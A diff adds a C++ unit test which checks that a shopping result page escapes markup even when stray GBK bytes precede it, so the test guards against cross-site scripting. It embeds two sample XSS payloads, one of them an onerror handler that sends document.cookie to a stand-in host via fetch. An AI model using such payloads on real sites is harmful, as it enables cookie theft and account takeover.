@@ -153,6 +153,90 @@ TEST(ResultPage, ValuesAreEscapedForWhereTheyLand) {
   EXPECT_NE(body.find("<img src=\"\" border=\"0\" />"), Text::npos);
 }
 
+// How often `m` stands in `page` as markup: for '&', every one that does not open one of the
+// escapes the page writes.
+std::size_t rawCount(const Text& page, char m) {
+  std::size_t n = 0;
+  for (std::size_t i = 0; i < page.size(); ++i) {
+    if (page[i] != m) continue;
+    const std::string_view rest = std::string_view(page).substr(i);
+    if (m == '&' && (rest.starts_with("&amp;") || rest.starts_with("&lt;") ||
+                     rest.starts_with("&gt;") || rest.starts_with("&quot;")))
+      continue;
+    ++n;
+  }
+  return n;
+}
+
+// Only a valid GBK pair is copied whole. A byte that is no pair's first byte (80, which iconv
+// writes for the euro sign and the browser shows as one, or FF), or a first byte whose next
+// byte cannot end a pair, stands alone and the markup byte after it is escaped: a title
+// "\x80<img src=x onerror=...>" or a picture address "...\x80\" onerror=..." used to reach the
+// page as a live tag or attribute. Each hostile value must add no markup byte to the page but
+// the '"' that plain text may hold.
+TEST(ResultPage, StrayBytesNeverCarryMarkupIntoThePage) {
+  struct Field {
+    const char* name;
+    Text ItemRecord::*member;
+    bool address;          // goes in only as a web address
+    std::size_t textSlots;  // places where it lands as text, where '"' needs no escape
+  };
+  const Field fields[] = {
+      {"title", &ItemRecord::title, false, 1},
+      {"pic_url", &ItemRecord::pic_url, true, 0},
+      {"click_url", &ItemRecord::click_url, true, 0},
+      {"nick", &ItemRecord::nick, false, 1},
+      {"price", &ItemRecord::price, false, 1},
+      {"item_location", &ItemRecord::item_location, false, 1},
+      {"commission", &ItemRecord::commission, false, 1},
+  };
+  const Text strays[] = {
+      "\x80",          // the euro sign as iconv writes it
+      "\xFF",          // never a first byte
+      "\x81", "\xFE",  // first bytes, followed by the markup byte itself
+      "\x81\x7F",      // a first byte and 7F, which ends no pair
+      "\x81\x3F",      // a first byte and '?', below the second-byte range
+      "\xD6\xD0\x80",  // a real character, then 80
+      "\x80\x81",      // 80, then a first byte
+  };
+  const std::vector<Text> badges{"http://p/newrank/s_red_1.gif"};
+  const auto render = [&](const Field& f, const Text& value) {
+    ItemRecord item = sampleItem();
+    item.*f.member = (f.address ? "http://h/" : "") + value;
+    const std::vector<ItemRecord> items{item};
+    return renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
+  };
+  for (const Field& f : fields) {
+    for (const Text& stray : strays) {
+      for (const char m : {'"', '<', '>', '&'}) {
+        SCOPED_TRACE(std::string(f.name) + " / " + stray + m);
+        const Text hostile = render(f, "v" + stray + m + "w");
+        const Text plain = render(f, "v" + stray + "w");
+        EXPECT_EQ(rawCount(hostile, m), rawCount(plain, m) + (m == '"' ? f.textSlots : 0));
+      }
+      // A first byte at the very end of a value takes nothing of the page after it.
+      const Text endsInStray = render(f, "v" + stray);
+      const Text plain = render(f, "v");
+      for (const char m : {'"', '<', '>', '&'}) {
+        SCOPED_TRACE(std::string(f.name) + " ends in " + stray);
+        EXPECT_EQ(rawCount(endsInStray, m), rawCount(plain, m));
+      }
+    }
+  }
+  // The two attacks as sent, each character as the conversion and the escaping leave it.
+  ItemRecord item = sampleItem();
+  item.title = gbkFromUtf8("€<img src=x onerror=fetch('//e/'+document.cookie) €>");
+  item.pic_url = gbkFromUtf8("http://h/€\" onerror=fetch('//e/') x=€\"");
+  const std::vector<ItemRecord> items{item};
+  const Text page = renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
+  EXPECT_EQ(page.find("<img src=x"), Text::npos);
+  EXPECT_EQ(page.find("\" onerror"), Text::npos);
+  EXPECT_NE(page.find("title=\"?&lt;img src=x onerror=fetch('//e/'+document.cookie) ?&gt;\""),
+            Text::npos);
+  EXPECT_NE(page.find("src=\"http://h/?&quot; onerror=fetch('//e/') x=?&quot;_b.jpg\""),
+            Text::npos);
+}
+
 TEST(ResultPage, WriteReplacesTheFileWhole) {
   const test::ScopedTempDir tmp("write");
   const std::filesystem::path dir = tmp.path();
